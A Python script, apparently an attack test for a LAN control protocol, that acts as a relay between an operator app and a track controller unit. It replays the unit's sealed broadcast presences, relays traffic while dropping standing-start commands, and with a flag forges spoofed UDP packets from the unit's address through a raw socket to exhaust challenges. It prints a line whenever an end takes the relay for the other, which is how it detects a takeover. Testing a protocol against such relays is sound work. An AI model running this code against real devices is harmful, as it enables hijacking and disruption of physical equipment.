#!/usr/bin/env python3
# A hostile host without the link key on the track's LAN, trying to sit between the operator and
# the unit as a relay: it keeps the unit's sealed presences (broadcast to everyone) and replays
# them to the operator from its own address, passes on whatever either end sends it, and drops
# every standing start on the way. With --starve it also forges the kept presences from the
# unit's address as fast as it can, to use up the challenges the operator allows that address.
# Prints one line for each datagram an end sent to it (a takeover: that end took it for the other).
# Usage: relay.py OWN_IP BROADCAST OPERATOR_IP UNIT_IP SECONDS [--starve]
import select, socket, struct, sys, time

own, broadcast, operator, unit, seconds = sys.argv[1:6]
starve = "--starve" in sys.argv
APP_PORT, UNIT_PORT = 4309, 2309

def bound(address, port):
    s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    s.setsockopt(socket.SOL_SOCKET, socket.SO_BROADCAST, 1)
    s.bind((address, port))
    return s

# Broadcasts and datagrams sent to this host itself, apart: only the latter mean a takeover.
heard_broadcast = bound(broadcast, APP_PORT)
as_unit = bound(own, APP_PORT)       # where an operator that took it for its unit sends... and a unit its replies
as_operator = bound(own, UNIT_PORT)  # where a unit that took it for its operator would... and the operator sends
raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW) if starve else None

def forged(source, to, port, payload):
    udp = struct.pack("!HHHH", port, port, 8 + len(payload), 0) + payload
    ip = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(udp), 0, 0, 64, socket.IPPROTO_UDP, 0,
                     socket.inet_aton(source), socket.inet_aton(to))
    raw.sendto(ip + udp, (to, 0))

kept = []
replayed = 0
end = time.time() + float(seconds)
next_replay = 0.0
while time.time() < end:
    ready, _, _ = select.select([heard_broadcast, as_unit, as_operator], [], [], 0.002 if starve else 0.05)
    for s in ready:
        data, (sender, _) = s.recvfrom(65536)
        if s is heard_broadcast:
            if sender == unit and data.startswith(b"LUMETRACONTROLLER:ONLINE"):
                kept = (kept + [data])[-50:]
            continue
        print(f"{sender} sent the relay {len(data)} bytes on port {s.getsockname()[1]}", flush=True)
        if b"standingStartButton" in data:
            continue
        if sender == operator:
            as_operator.sendto(data, (unit, UNIT_PORT))
        elif sender == unit:
            as_unit.sendto(data, (operator, APP_PORT))
    now = time.time()
    if kept and now >= next_replay:
        for data in kept[-3:]:
            as_unit.sendto(data, (operator, APP_PORT))
            replayed += 1
            if replayed == 1:
                print("replaying the unit's presences", flush=True)
        next_replay = now + 0.2
    if starve and kept:
        forged(unit, operator, APP_PORT, kept[int(now * 1000) % len(kept)])
